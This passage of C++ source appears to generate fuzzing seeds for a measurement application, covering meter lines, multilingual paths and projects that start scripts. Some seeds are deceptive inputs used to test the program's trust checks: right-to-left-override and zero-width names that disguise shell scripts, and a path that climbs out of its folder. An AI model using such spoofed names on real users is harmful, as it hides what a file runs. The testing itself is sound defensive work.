  serial::WriteDeviceSetting("Vendor", "Folder", "/opt/maker/libs/");
  serial::WriteDeviceSetting("TCP", "ServerAddress", "0.0.0.0");
  serial::WriteDeviceSetting("TCP", "AllowedPeers", "");
  serial::WriteDeviceSetting("Link", "Folder", "/home/someone/link");
  Put("found_settings", "devices_every_key", Read(file), 0);
  files::RemoveFile(file);
  const std::string web = files::SettingsDir() + "WebServer.ini";
  TIniFile(web).WriteString("WebServer", "Program", "./srv.sh");
  Put("found_settings", "web_server_program", Read(web), 1);
  files::RemoveFile(web);
}

// The shared-line target: one, two and three polled meters of one kind on one line, answered
// by the meters' own simulated instrument (its 14-character lines), whole or split across the
// run's ticks, the windows closing on the clock as a run closes them. The ops are those the
// target reads: 0 the instrument sends, 1 the line's events, 2 a tick, 3 a window closes now,
// 4 the clock moves, 5 due windows close, 6 a meter asks.
struct SharedLineOps {
  std::string s;
  explicit SharedLineOps(int meters) { s += static_cast<char>(meters - 1); }
  SharedLineOps& Send(const std::string& bytes) {
    for (std::size_t at = 0; at < bytes.size(); at += 32) {
      const std::string part = bytes.substr(at, 32);
      s += '\0';
      s += static_cast<char>(part.size() - 1);
      s += part;
    }
    return *this;
  }
  SharedLineOps& Events() { return s += '\1', *this; }
  SharedLineOps& Tick() { return s += '\2', *this; }
  SharedLineOps& Close(int meter) { return s += '\3', s += static_cast<char>(meter), *this; }
  SharedLineOps& Wait(int ms) { return s += '\4', s += static_cast<char>(ms / 4), *this; }
  SharedLineOps& Due() { return s += '\5', *this; }
  SharedLineOps& Ask(int meter) { return s += '\6', s += static_cast<char>(meter), *this; }
  // The meters ask, the instrument answers once, the windows close after their 200 ms.
  SharedLineOps& Round(int meters, const std::string& answer, std::size_t split) {
    for (int m = 0; m < meters; ++m) Ask(m);
    if (split == 0 || split >= answer.size()) {
      Send(answer).Events();
    } else {
      Send(answer.substr(0, split)).Events().Tick().Send(answer.substr(split)).Events();
    }
    return Wait(200).Due().Tick();
  }
};

void WriteSharedLineSeeds() {
  using metersim::Line14;
  const std::string a = Line14("DC", "-123.4", "mV"), b = Line14("DC", "56.7", "mV"), c = Line14("OH", "O.L", "MOhm");
  for (int meters = 1; meters <= 3; ++meters) {
    const std::string n = std::to_string(meters);
    SharedLineOps whole(meters);
    whole.Round(meters, a, 0).Round(meters, b, 0).Round(meters, c, 0);
    PutText("shared_line", "meters" + n + "_whole_lines", whole.s);
    SharedLineOps split(meters);
    split.Round(meters, a, 5).Round(meters, b, 9).Round(meters, a, 1);
    PutText("shared_line", "meters" + n + "_split_across_ticks", split.s);
    // Two answers back to back: a neighbour asked while the first one's window was open.
    SharedLineOps pair(meters);
    pair.Ask(0).Send(a).Events().Ask(meters - 1).Send(b).Events().Wait(200).Due().Tick().Wait(200).Due().Tick();
    PutText("shared_line", "meters" + n + "_answers_back_to_back", pair.s);
  }
  // A window that closes before the rest of its line came, then a silence the watchdog sees.
  SharedLineOps early(2);
  early.Ask(0).Send(a.substr(0, 6)).Events().Close(0).Close(1).Send(a.substr(6)).Tick().Wait(1000).Wait(1000).Tick().Due();
  PutText("shared_line", "meters2_window_closes_early", early.s);
}
}  // namespace

// Names in letters of several languages, a name that is no UTF-8, and the program's own text for
// each as the crossing writes it - the spelling a project file or an INI value then holds.
void WritePathNameSeeds() {
  const std::vector<std::pair<std::string, std::string>> names = {
      {"pruefstand", "Prüfstand/Devices.ini"},
      {"messgeraete", "/home/jürgen/Messgeräte/comp.mod"},
      {"ete", "Été 2026.prj"},
      {"lodz", "Łódź/tool.sh"},
      {"proekt", "/tmp/проект/Data/Bytes.txt"},
      {"otchet", "отчет.prj"},
      {"not_utf8", "caf\xE9 \xFF\xFE.prj"},
      {"backslash", "a\\b\x81\x8D.txt"},
  };
  for (const auto& [name, os] : names) {
    PutText("path_names", "disk_" + name, os, 0);
    PutText("path_names", "text_" + name, files::FromOsPath(os), 1);
  }
  // The desktop's folder names, as its own tool writes them and as a hand edits them.
  PutText("path_names", "userdirs_dokumente",
          "# written by xdg-user-dirs-update\nXDG_DESKTOP_DIR=\"$HOME/Schreibtisch\"\n"
          "XDG_DOCUMENTS_DIR=\"$HOME/Dokumente\"\nXDG_DOWNLOAD_DIR=\"${HOME}/Downloads\"\n",
          4);
  PutText("path_names", "userdirs_quoted", "XDG_DOCUMENTS_DIR='/tmp'\nXDG_DOCUMENTS_DIR=\"$HOME/\"\n", 5);
}

// The start-follow target: a byte of flags (bit 0: a disk without modes; bits 1-3: the wrapper
// put before each start), a byte n, n bytes of the folder's "run.me", then a project of starts
// users write beside the files its folder holds (tool.sh, logger.py, a makefile, sub/x, log.txt)
// and the readers a compiled program takes along.
void WriteStartFollowSeeds() {
  struct Starts {
    const char* name;
    std::vector<std::pair<const char*, const char*>> starts;
  };
  const std::vector<Starts> projects = {
      {"make", {{"/usr/bin/make", "-s"}, {"make", "run"}, {"/usr/bin/git", "status"}}},
      {"scripts", {{"/bin/sh", "tool.sh log.txt"}, {"/bin/sh", "-c \"cd sub && ./x\""}, {"/usr/bin/perl", "logger.py"}}},
      {"wrapped", {{"/usr/bin/nice", "sh tool.sh"}, {"/usr/bin/env", "perl logger.py"}, {"/usr/bin/env", "bash tool.sh"}}},
      {"run_me", {{"./run.me", "log.txt"}, {"/bin/sh", "run.me"}, {"/bin/cat", "log.txt run.me"}}},
  };
  const std::vector<std::pair<const char*, std::string>> heads = {
      {"script", "#!/bin/sh\necho hi\n"}, {"elf", std::string("\x7f" "ELF\x02\x01\x01\0", 8)}, {"data", "0;1;2\n"}};
  for (const Starts& p : projects) {
    Rig rig;
    rig.project.NewProject();
    TPlatine& b = rig.project.MainPlatine();
    int y = 200;
    for (const auto& [file, parameters] : p.starts) {
      auto& e = static_cast<TBTEXE&>(rig.Drop(b, "TBTEXE", 200, y));
      e.File = file;
      e.Parameters = parameters;
      y += 300;
    }
    static_cast<TBTFileRead&>(rig.Drop(b, "TBTFileRead", 900, 200)).FileName = "log.txt";
    static_cast<TBTFileReadLine&>(rig.Drop(b, "TBTFileReadLine", 900, 500)).FileName = "Bytes.txt";
    const std::string prj = fuzz::Dir() + "Follow.prj";
    rig.project.SaveProject(prj);
    const ByteBuffer project = Read(prj);
    int flags = 0;
    for (const auto& [head, bytes] : heads) {
      // Each head on both disks, each project once plainly and behind a wrapper.
      for (int noModes = 0; noModes < 2; ++noModes, flags = (flags + 1) % 8) {
        ByteBuffer seed;
        seed.push_back(static_cast<std::uint8_t>(noModes | flags << 1));
        seed.push_back(static_cast<std::uint8_t>(bytes.size()));
        seed.insert(seed.end(), bytes.begin(), bytes.end());
        seed.insert(seed.end(), project.begin(), project.end());
        Put("start_follow", std::string(p.name) + "_" + head + (noModes ? "_nomodes" : "_modes"), seed);
      }
    }
  }
}

// The names target: the notes as a Yes writes them, with the starts they name (first byte 0), and
// starts as a project stores them, their names plain, in the crossing's escapes, with a zero-width
// letter, a right-to-left override, a bare mark (first byte 1, program NUL parameters).
void WriteTrustNamesSeeds() {
  using namespace trust::detail;
  const std::string notes = NotesFile();
  files::MakeDirs(files::FolderPart(notes));
  files::RemoveFile(notes);
  const std::string tree = fuzz::Dir() + "names_tree";
  files::MakeDirs(tree + "/");
  int round = 0;
  for (const auto& [file, parameters] : std::vector<std::pair<std::string, std::string>>{
           {"/bin/sh", tree + "/tool.sh log.txt"}, {"/usr/bin/make", "-s"}, {"/bin/true", "\x81" "442" "\x8D" ".txt"}}) {
    Rig rig;
    rig.project.NewProject();
    auto& e = static_cast<TBTEXE&>(rig.Drop(rig.project.MainPlatine(), "TBTEXE", 200, 200));
    e.File = file;
    e.Parameters = parameters;
    const std::string prj = tree + "/P" + std::to_string(round++) + ".prj";
    rig.project.SaveProject(prj);
    NoteStarted(prj, trust::Collect(rig.project.MainPlatine()));
    Put("trust_names", "notes_" + std::to_string(round), Read(notes), 0);
  }
  files::RemoveFile(notes);
  const std::vector<std::pair<const char*, std::string>> starts = {
      {"plain", std::string("/bin/sh\0", 8) + "tool.sh log.txt"},
      {"escaped", std::string("/bin/sh\0", 8) + "\x81" "442" "\x8D" "ool.sh \"a b\""},
      {"zero_width", std::string("/bin/sh\0", 8) + "to\x81" "200B" "\x8D" "ol.sh"},
      {"right_to_left", std::string("/bin/sh\0", 8) + "\x81" "202E" "\x8D" "hs.loot\x81" "202C" "\x8D"},
      {"bare_mark", std::string("/bin/sh\0", 8) + "to\x81ol.sh"},
      {"escaped_backslash", std::string("/bin/sh\0", 8) + "-c \". ./t\x81" "5C" "\x8D" "ool.sh\""},
      {"program", "./to\x81" "200B" "\x8D" "ol.sh"},
  };
  for (const auto& [name, bytes] : starts) PutText("trust_names", std::string("start_") + name, bytes, 1);
}

// The stored-rows target: rows as the program keeps a chosen file (below a project's folder named
// in letters the code page lacks) and as older projects stored them, each with flag 1; names as
// a user types them into a file row, with flag 0.
void WriteStoredRowSeeds() {
  const std::string folder = files::FromOsPath(fuzz::Dir() + "\xD0\xBF\xD1\x80\xD0\xBE\xD0\xB5\xD0\xBA\xD1\x82/");
  const std::vector<std::pair<const char*, std::string>> chosen = {
      {"dane", "\xD0\xB4\xD0\xB0\xD0\xBD\xD0\xBD\xD1\x8B\xD0\xB5/x.txt"},
      {"metriseis", "\xCE\x9C\xCE\xB5\xCF\x84\xCF\x81\xCE\xAE\xCF\x83\xCE\xB5\xCE\xB9\xCF\x82/x.txt"},
      {"lodz", "\xC5\x81\xC3\xB3" "d\xC5\xBA/Gr\xC3\xB6\xC3\x9F" "e.txt"},
      {"beside", "x.txt"},
  };
  for (const auto& [name, below] : chosen)
    if (const auto row = files::Storable(folder + files::FromOsPath(below), folder)) PutText("stored_rows", std::string("kept_") + name, *row, 1);
  const std::vector<std::pair<const char*, std::string>> old = {
      {"data", "DATA\\ram.hex"},
      {"dot", ".\\Bytes.txt"},
      {"drive", "C:\\Messung\\\xB5" "A.txt"},
      {"elsewhere", files::FromOsPath("/srv/\xD0\xB4\xD0\xB0\xD0\xBD\xD0\xBD\xD1\x8B\xD0\xB5/x.txt")},
      {"not_utf8", files::FromOsPath("/srv/caf\xE9.txt")},
  };
  for (const auto& [name, row] : old) PutText("stored_rows", std::string("stored_") + name, row, 1);
  const std::vector<std::pair<const char*, std::string>> typed = {
      {"dane", "./\xD0\xB4\xD0\xB0\xD0\xBD\xD0\xBD\xD1\x8B\xD0\xB5/x.txt"},
      {"metriseis_back", ".\\\xCE\x9C\xCE\xB5\xCF\x84\xCF\x81\xCE\xAE\xCF\x83\xCE\xB5\xCE\xB9\xCF\x82\\x.txt"},
      {"bare", "\xD0\xB4\xD0\xB0\xD0\xBD\xD0\xBD\xD1\x8B\xD0\xB5/x.txt"},
      {"climbs", "./\xD0\xB4\xD0\xB0\xD0\xBD\xD0\xBD\xD1\x8B\xD0\xB5/../../x.txt"},
      {"drive", "C:\\Messung\\\xC2\xB5" "A.txt"},
  };
  for (const auto& [name, utf8] : typed) PutText("stored_rows", std::string("typed_") + name, utf8, 0);
}

// The shown-names target: names as the disk gives them (first byte odd) and as a project's row
// keeps them after the path crossing and the stored-row writer (first byte even) - the override,
// the zero-width letter, a bare escape mark, right-to-left letters beside digits and signs.
void WriteShownNameSeeds() {
  const std::vector<std::pair<const char*, std::string>> names = {
      {"override", "tool\xE2\x80\xAEtxt.sh log.txt"},
      {"zero_width", "data\xE2\x80\x8B" "1.txt"},
      {"hebrew", "\xD7\xA9\xD7\x9C\xD7\x95\xD7\x9D 2.txt"},
      {"arabic_digits", "\xD9\x85\xD9\x84\xD9\x81-12.\xD8\xB3\xD8\xAC\xD9\x84"},
      {"isolate_typed", "\xE2\x81\xA7" "abc\xE2\x81\xA9.txt"},
      {"not_utf8", "caf\xE9 \xFF.txt"},
      {"cyrillic", "\xD0\xB4\xD0\xB0\xD0\xBD\xD0\xBD\xD1\x8B\xD0\xB5/x.txt"},
  };
  const std::string folder = files::FromOsPath(fuzz::Dir() + "shown/");
  for (const auto& [name, os] : names) {
    PutText("shown_names", std::string("disk_") + name, os, 1);
    const std::string text = files::FromOsPath(os);
    PutText("shown_names", std::string("text_") + name, text, 0);
    if (const auto row = files::Storable(folder + text, folder)) PutText("shown_names", std::string("row_") + name, *row, 0);
  }
  // A bare escape mark, as an old file's row holds it.
  PutText("shown_names", "row_bare_mark", std::string("x\x81y.txt"), 0);
  PutText("shown_names", "row_written_mark", files::Readable(files::FromOsPath(names[0].second)), 0);
}

// What the program's own fields hold when the user copies from them: the numbers and texts the
// value inputs show, as UTF-8 (and once as Latin-1), pasted into the field's end or over all of it.
void WritePastedTextSeeds() {
  TNumEingabe number;
  TFP_Str_Edit text;
  int n = 0;
  for (double v : {0.0, 12.5, -3.25e-7, 1e300, 4711.0}) {
    number.ShowValue(v);
    const QByteArray shown = number.EditField()->text().toUtf8();
    PutText("pasted_text", "number_" + std::to_string(n++), std::string(shown.begin(), shown.end()), n % 2 ? 1 : 3);
  }
  n = 0;
  for (const char* t : {"Name", "Stra\xDF" "e 12", "a\tb\r\nc"}) {
    text.ShowValue(t);
    const QByteArray shown = text.EditField()->text().toUtf8();
    PutText("pasted_text", "text_" + std::to_string(n++), std::string(shown.begin(), shown.end()), 1);
  }
  PutText("pasted_text", "latin1", "Gr\xFC\xDF" "e 12,5", 0);
}

int main(int argc, char** argv) {
  if (argc != 2) {
    std::fprintf(stderr, "usage: kel_fuzz_corpus <fuzz/corpus folder>\n");
    return 2;
  }
  g_out = files::WithSlash(argv[1]);
  fuzz::Init();
  WriteStreams();
  WriteIniFiles();
  WriteElementRecords();
  WriteElementRecordsAtLimit();
  WriteProjects();
  WriteTrustProjects();
  WriteTrustPageSeeds();
  WriteTrustReachProjects();
  WriteTrustKeptRecords();
  WriteTrustNotesAndCompiledRecords();
  WriteTrustOtherAccountSeeds();
  WriteSerialSeeds();
  WritePortChoiceSeeds();
  WriteDiskNotesSeeds();
  WriteDevicesIniSeeds();
  WriteFoundSettingsSeeds();
  WriteSharedLineSeeds();
  WritePathNameSeeds();
  WriteStartFollowSeeds();
  WriteTrustNamesSeeds();
  WriteStoredRowSeeds();
  WriteShownNameSeeds();
  WritePastedTextSeeds();
  return 0;
}
